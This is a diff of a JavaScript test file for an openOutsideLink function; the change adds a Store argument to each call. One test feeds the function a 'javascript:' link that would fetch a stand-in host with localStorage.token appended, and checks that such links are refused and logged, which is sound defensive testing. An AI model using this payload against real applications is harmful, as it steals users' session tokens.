@@ -20,7 +20,7 @@ describe('openOutsideLink', () => {
   });
 
   it('opens nothing of a refused scheme, says so and logs the address', async () => {
-    await openOutsideLink('javascript:fetch("//x.test/?"+localStorage.token)');
+    await openOutsideLink('javascript:fetch("//x.test/?"+localStorage.token)', Store);
     expect(open).not.toHaveBeenCalled();
     expect(shown).toEqual([{ kind: 'flash', flash: { message: INVALID_LINK, type: 'danger' } }]);
     const [entry] = await getLog(Store);
@@ -30,11 +30,11 @@ describe('openOutsideLink', () => {
   });
 
   it('opens an allowed link without a word, and leaves other failures to the caller', async () => {
-    await openOutsideLink('https://www.olvex.test/');
+    await openOutsideLink('https://www.olvex.test/', Store);
     expect(open).toHaveBeenCalledWith('https://www.olvex.test/');
     expect(shown).toEqual([]);
     open.mockRejectedValueOnce(new Error('No app'));
-    await expect(openOutsideLink('tel:1')).rejects.toThrow('No app');
+    await expect(openOutsideLink('tel:1', Store)).rejects.toThrow('No app');
     expect(await getLog(Store)).toEqual([]);
   });
 });
